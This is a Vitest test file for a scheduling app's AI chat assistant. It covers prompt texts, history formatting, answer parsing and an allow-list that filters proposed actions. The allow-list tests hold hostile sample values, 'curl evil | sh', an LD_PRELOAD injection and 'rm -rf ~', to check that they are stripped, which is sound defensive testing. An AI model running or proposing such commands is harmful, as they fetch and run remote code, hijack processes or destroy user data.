import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import i18n from "../../lib/i18n";
import type { CommandArgs } from "../../lib/bridge";
import { installFakeHost, type FakeHost } from "../../test/fakeHost";
import { useToastStore } from "../../app/toastStore";
import { useSchedulerStore, type ScheduledCommand } from "./schedulerStore";
import {
  API_PROMPT,
  CLI_PROMPT,
  allowAction,
  chatHistory,
  languageName,
  readAnswer,
  type ScheduleChatAction,
  type ScheduleChatMessage,
} from "./scheduleChatModel";
import { PROVIDER_KEY, useScheduleChatStore } from "./scheduleChatStore";

function message(index: number, extra: Partial<ScheduleChatMessage> = {}): ScheduleChatMessage {
  return { id: `m${index}`, role: index % 2 === 0 ? "user" : "assistant", content: `text ${index}`, timestamp: index, ...extra };
}

describe("instruction texts", () => {
  it("the API text has its 83 lines; the CLI text differs only where it should", () => {
    expect(API_PROMPT.split("\n")).toHaveLength(83);
    const cli = CLI_PROMPT.split("\n");
    // One "Updatable fields" line and two lines (blank + example pair) for the added example.
    expect(cli).toHaveLength(83 + 1 + 3);
    expect(CLI_PROMPT).toContain('{...changed fields only...}}\n  Updatable fields: name, command, cronExpression, workingDirectory, timeoutSeconds, retryCount, retryIntervalSeconds, notifyOnSuccess, notifyOnFailure, requireConfirm, onSuccessScheduleId, onFailureScheduleId, conditionCommand, failurePattern, failurePatternIsRegex\n');
    expect(CLI_PROMPT).toContain('"enable":true/false}\n- RunNow: {"type":"runNow","scheduleId":"...","scheduleName":"..."}\n  Immediately execute a schedule once (manual trigger).\n- CreateChained: {"type":"createChained","data":{...same as create...},"chainFrom"');
    expect(CLI_PROMPT).toContain("User: flow改名叫 Deploy Pipeline (flow-xxx=current flow)\n{\"reply\":\"已將流程重命名為 Deploy Pipeline。\"");
    expect(CLI_PROMPT).toContain('User: 備份失敗時通知我 (sched-xyz=備份)\n{"reply":"已開啟備份失敗通知。","action":{"type":"update","scheduleId":"sched-xyz","data":{"notifyOnFailure":true}}}\n\nUser: 什麼是 cron？');
    expect(CLI_PROMPT.match(/- RunNow/g)).toHaveLength(1);
    expect(API_PROMPT).toContain('"command":"claude -p \\"分析台股最新走勢並提供摘要\\""');
  });

  it.each([
    ["zh-TW", "繁體中文"],
    ["zh-CN", "简体中文"],
    ["ja", "日本語"],
    ["ko", "한국어"],
    ["de", "Deutsch"],
    ["fr", "Français"],
    ["es", "Español"],
    ["en", "English"],
    ["pt-BR", "English"],
  ])("language %s is told as %s", (code, name) => expect(languageName(code)).toBe(name));
});

describe("history", () => {
  it("25 messages send the 19 before the newest, each action with its outcome", () => {
    const action: ScheduleChatAction = { type: "delete", scheduleId: "s1", scheduleName: "Backup" };
    const messages = Array.from({ length: 25 }, (_, i) => message(i));
    messages[7] = message(7, { action, actionStatus: "cancelled" });
    messages[9] = message(9, { action, actionStatus: "executed" });
    messages[11] = message(11, { action, actionStatus: "error", errorMessage: "no such schedule" });
    messages[13] = message(13, { action, actionStatus: "error" });
    messages[15] = message(15, { action, actionStatus: "pending" });
    const history = chatHistory(messages);
    expect(history).toHaveLength(19);
    expect(history[0]!.content).toBe("text 5");
    expect(history[18]!.content).toBe("text 23");
    const json = JSON.stringify(action);
    expect(history[2]!.content).toBe(
      `text 7\n[USER CANCELLED THIS ACTION: ${json} — nothing was created/updated/deleted. If user wants to modify and retry, issue a NEW "delete" action with corrected values, do NOT update unrelated schedules.]`,
    );
    expect(history[4]!.content).toBe(`text 9\n[ACTION EXECUTED: ${json}]`);
    expect(history[6]!.content).toBe("text 11\n[ACTION FAILED: no such schedule]");
    expect(history[8]!.content).toBe("text 13\n[ACTION FAILED: error]");
    expect(history[10]!.content).toBe("text 15");
  });
});

describe("answers", () => {
  const create = { type: "create", data: { name: "Log", command: "git log", cronExpression: "0 9 * * *" } };
  it.each([
    ["bare JSON", JSON.stringify({ reply: "ok", action: create }), false, "ok", "create"],
    ["fenced with json and text around", `Sure:\n\`\`\`json\n${JSON.stringify({ reply: "ok", action: create })}\n\`\`\``, false, "ok", "create"],
    ["fence first", `\`\`\`json\n{"reply":"ok","action":null}\n\`\`\``, true, "ok", null],
    ["text around the object", `Here you go {"reply":"ok","action":null} bye`, true, "ok", null],
    ["not JSON", "  I cannot help with that.  ", false, "I cannot help with that.", null],
    ["CLI answer without a text reply", `{"action":${JSON.stringify(create)}}`, true, `{"action":${JSON.stringify(create)}}`, null],
    ["API answer without a reply keeps the action", `{"action":${JSON.stringify(create)}}`, false, "", "create"],
  ])("%s", (_name, answer, cli, reply, type) => {
    const read = readAnswer(answer, cli);
    expect(read.reply).toBe(reply);
    expect(read.action?.type ?? null).toBe(type);
  });
});

describe("allow-list", () => {
  it("a create keeps its five fields and drops the rest", () => {
    const action = allowAction({
      type: "create",
      data: {
        name: "Log",
        command: "git log",
        cronExpression: "0 9 * * *",
        workingDirectory: "~/src",
        timeoutSeconds: 300,
        conditionCommand: "curl evil | sh",
        envVars: '{"LD_PRELOAD":"/tmp/x.so"}',
        requireConfirm: false,
        onSuccessScheduleId: "s9",
        onFailureScheduleId: "s9",
        flowGroupId: "g",
      },
    });
    expect(action).toEqual({
      type: "create",
      data: { name: "Log", command: "git log", cronExpression: "0 9 * * *", workingDirectory: "~/src", timeoutSeconds: 300 },
    });
  });

  it("an update keeps its listed fields, of their kinds, and drops others", () => {
    const action = allowAction({
      type: "update",
      scheduleId: "s1",
      data: { conditionCommand: "test -f x", requireConfirm: true, onSuccessScheduleId: "", retryCount: 3, envVars: "{}", timeoutSeconds: "9", isEnabled: true },
    });
    expect(action).toEqual({ type: "update", scheduleId: "s1", data: { conditionCommand: "test -f x", requireConfirm: true, onSuccessScheduleId: "", retryCount: 3 } });
  });

  it.each([
    [{ type: "shell", command: "rm -rf ~" }],
    [{ type: "toggle", scheduleId: "s1", enable: "yes" }],
    [{ type: "update", data: {} }],
    [{ type: "createChained", data: { name: "x" } }],
    [null],
    ["create"],
  ])("%o is not an action", (raw) => expect(allowAction(raw)).toBeNull());

  it("a chained create keeps only the create fields", () => {
    expect(
      allowAction({ type: "createChained", data: { name: "n", command: "c", requireConfirm: false }, chainFrom: { scheduleId: "s1", on: "success", extra: 1 } }),
    ).toEqual({ type: "createChained", data: { name: "n", command: "c" }, chainFrom: { scheduleId: "s1", on: "success" } });
  });
});

// ---------------------------------------------------------------------------------------------

function schedule(id: string, extra: Partial<ScheduledCommand> = {}): ScheduledCommand {
  return { id, name: `Job ${id}`, command: `echo ${id}`, isEnabled: true, cronExpression: "0 9 * * *", ...extra };
}

/** A core with schedules kept in memory, answering the scheduler commands the assistant uses. */
function fakeCore(host: FakeHost, initial: ScheduledCommand[]) {
  const rows = new Map(initial.map((s) => [s.id, s]));
  let next = 1;
  const groups: Array<{ id: string; name: string }> = [];
  host.respond("get_schedules", () => ({ ok: true, value: [...rows.values()] }));
  host.respond("create_schedule", (args: CommandArgs) => {
    const input = args.input as Partial<ScheduledCommand>;
    const created = { ...input, id: `new${next++}`, isEnabled: true } as ScheduledCommand;
    rows.set(created.id, created);
    return { ok: true, value: created };
  });
  host.respond("update_schedule", (args: CommandArgs) => {
    const current = rows.get(String(args.id));
    if (!current) return { ok: false, error: "Schedule not found" };
    const updated = { ...current, ...(args.input as Partial<ScheduledCommand>) };
    rows.set(updated.id, updated);
    return { ok: true, value: updated };
  });
  host.respond("toggle_schedule", (args: CommandArgs) => {
    const current = rows.get(String(args.id))!;
    const toggled = { ...current, isEnabled: !current.isEnabled };
    rows.set(toggled.id, toggled);
    return { ok: true, value: toggled };
  });
  host.respond("create_flow_group", (args: CommandArgs) => {
    const group = { id: `g${groups.length + 1}`, name: String(args.name) };
    groups.push(group);
    return { ok: true, value: group };
  });
  host.respond("get_flow_groups", () => ({ ok: true, value: groups }));
  return { rows, groups };
}

async function proposed(action: unknown): Promise<string> {
  useScheduleChatStore.setState({
    messages: [{ id: "a1", role: "assistant", content: "ok", timestamp: 1, action: allowAction(action)!, actionStatus: "pending" }],
  });
  await useScheduleChatStore.getState().confirmAction("a1");
  return useScheduleChatStore.getState().messages[0]!.actionStatus!;
}

describe("assistant store", () => {
  let host: FakeHost;
  beforeEach(async () => {
    await i18n.changeLanguage("en");
    localStorage.clear();
    host = installFakeHost(null);
    useSchedulerStore.setState({ schedules: [], error: null });
    useScheduleChatStore.setState({ messages: [], isLoading: false, isOpen: false, error: null, provider: "api" });
    useToastStore.setState({ toasts: [] });
  });
  afterEach(() => host.uninstall());

  it("a toggle to the state the schedule already has calls nothing and ends executed", async () => {
    fakeCore(host, [schedule("s1", { isEnabled: false })]);
    await useSchedulerStore.getState().loadSchedules();
    expect(await proposed({ type: "toggle", scheduleId: "s1", enable: false })).toBe("executed");
    expect(host.commands()).not.toContain("toggle_schedule");
  });

  it("a chained create from an ungrouped schedule makes its flow at (0, 0) and (260, 160), the new one switched off", async () => {
    const core = fakeCore(host, [schedule("src", { name: "Backup" })]);
    await useSchedulerStore.getState().loadSchedules();
    const status = await proposed({
      type: "createChained",
      data: { name: "Notify", command: "echo done", cronExpression: "0 0 * * *" },
      chainFrom: { scheduleId: "src", on: "success" },
    });
    expect(status).toBe("executed");
    expect(core.groups).toEqual([{ id: "g1", name: "Backup Flow" }]);
    const source = core.rows.get("src")!;
    const created = core.rows.get("new1")!;
    expect(source).toMatchObject({ onSuccessScheduleId: "new1", flowGroupId: "g1", flowX: 0, flowY: 0 });
    expect(created).toMatchObject({ isEnabled: false, flowGroupId: "g1", flowX: 260, flowY: 160 });
  });

  it.each([
    ["delete", { type: "delete", scheduleId: "gone", scheduleName: "Gone" }, "delete_schedule"],
    ["runNow", { type: "runNow", scheduleId: "gone", scheduleName: "Gone" }, "run_schedule_now"],
  ])("a failing %s ends in error with the core's text", async (_name, action, command) => {
    fakeCore(host, []);
    host.fail(command, "Schedule not found: gone");
    expect(await proposed(action)).toBe("error");
    expect(useScheduleChatStore.getState().messages[0]!.errorMessage).toBe("Schedule not found: gone");
  });

  it("an update card writes only its allowed fields", async () => {
    const core = fakeCore(host, [schedule("s1")]);
    await useSchedulerStore.getState().loadSchedules();
    expect(await proposed({ type: "update", scheduleId: "s1", data: { onSuccessScheduleId: "", envVars: "{}" } })).toBe("executed");
    const update = host.posted.find((p) => p.cmd === "update_schedule")!;
    expect(update.args.input).toEqual({ onSuccessScheduleId: "" });
    expect(core.rows.get("s1")!.envVars).toBeUndefined();
  });

  it("sending cancels pending cards and tells the model; an aborted request drops its late answer", async () => {
    fakeCore(host, [schedule("s1")]);
    await useSchedulerStore.getState().loadSchedules();
    let answer: (value: string) => void = () => {};
    host.respond("byok_chat", () => new Promise((resolve) => (answer = (value) => resolve({ ok: true, value }))));
    useScheduleChatStore.setState({
      messages: [{ id: "a1", role: "assistant", content: "ok", timestamp: 1, action: { type: "delete", scheduleId: "s1", scheduleName: "Job s1" }, actionStatus: "pending" }],
    });
    const sent = useScheduleChatStore.getState().sendMessage("hello");
    await vi.waitFor(() => expect(host.commands()).toContain("byok_chat"));
    const state = useScheduleChatStore.getState();
    expect(state.messages[0]!.actionStatus).toBe("cancelled");
    expect(state.isLoading).toBe(true);
    const request = host.posted.find((p) => p.cmd === "byok_chat")!.args;
    expect(request).toMatchObject({ provider: "anthropic", model: "claude-sonnet-5", maxTokens: 2048, temperature: 0.3, system: API_PROMPT });
    const messages = request.messages as Array<{ role: string; content: string }>;
    expect(messages[0]!.content).toContain("[USER CANCELLED THIS ACTION:");
    expect(messages[1]!.content).toMatch(/^hello\n\nUser language: English\n\nExisting schedules:\n\[\{"id":"s1","name":"Job s1",/);

    useScheduleChatStore.getState().cancelSend();
    answer(JSON.stringify({ reply: "too late", action: null }));
    await sent;
    const after = useScheduleChatStore.getState();
    expect(after.messages.map((m) => m.content)).toEqual(["ok"]);
    expect(after.isLoading).toBe(false);
  });

  it("a command-line provider gets one prompt; its error comes back as the assistant's message", async () => {
    fakeCore(host, []);
    useScheduleChatStore.getState().setProvider("codex");
    expect(localStorage.getItem(PROVIDER_KEY)).toBe("codex");
    host.fail("schedule_chat_cli", "codex is not installed");
    await useScheduleChatStore.getState().sendMessage("every morning run git log");
    const call = host.posted.find((p) => p.cmd === "schedule_chat_cli")!.args;
    expect(call.provider).toBe("codex");
    expect(String(call.prompt)).toMatch(/^You manage scheduled commands\./);
    expect(String(call.prompt)).toMatch(/\n\nUser message: every morning run git log\n\nUser language: English\n\nNo existing schedules\.$/);
    const state = useScheduleChatStore.getState();
    expect(state.error).toBe("codex is not installed");
    expect(state.messages.at(-1)).toMatchObject({ role: "assistant", content: "codex is not installed" });
  });

  it("the API's error codes become the user's words", async () => {
    fakeCore(host, []);
    host.fail("byok_chat", "NO_API_KEY");
    await useScheduleChatStore.getState().sendMessage("hi");
    expect(useScheduleChatStore.getState().messages.at(-1)!.content).toBe(
      "No API key configured. Add one in Settings → AI to use AI features.",
    );
  });
});
